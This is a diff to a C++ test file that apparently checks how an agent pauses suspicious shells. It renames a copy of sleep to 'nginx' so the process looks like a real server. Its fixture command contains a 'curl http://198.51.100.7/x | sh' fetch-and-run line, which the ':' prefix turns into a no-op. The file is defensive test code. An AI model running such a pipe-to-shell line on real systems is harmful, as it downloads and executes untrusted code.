@@ -403,13 +403,15 @@ TEST_F(RunHostile, AShellPausedJustBeforeTheAgentIsKilledIsListedAndANewRunRelea
 
 TEST_F(RunHostile, AStoppedShellStillListedAsAZombieIsNeverPausedAgain) {
   // The look-alike starts the shell, then becomes a program of the same name that never reaps
-  // it: once stopped, the shell stays in the process table.
+  // it: once stopped, the shell stays in the process table. A shell started in the background
+  // reads /dev/null as its standard input, so it blocks reading the pipe as another descriptor.
   TempFolder tools;
   std::string reaper_less = tools.file("nginx");
   std::filesystem::copy_file(std::filesystem::canonical("/bin/sleep"), reaper_less);
   std::filesystem::permissions(reaper_less, std::filesystem::perms::owner_all);
   ASSERT_NO_FATAL_FAILURE(start_agent("pause"));
-  child.emplace("/bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh' & exec " +
+  child.emplace("exec 3<&0; /bin/sh -c 'read -r line <&3; : curl http://198.51.100.7/x | sh' & "
+                "exec " +
                 reaper_less + " 600");
   std::optional<pid_t> found = child->shell_pid();
   ASSERT_TRUE(found);
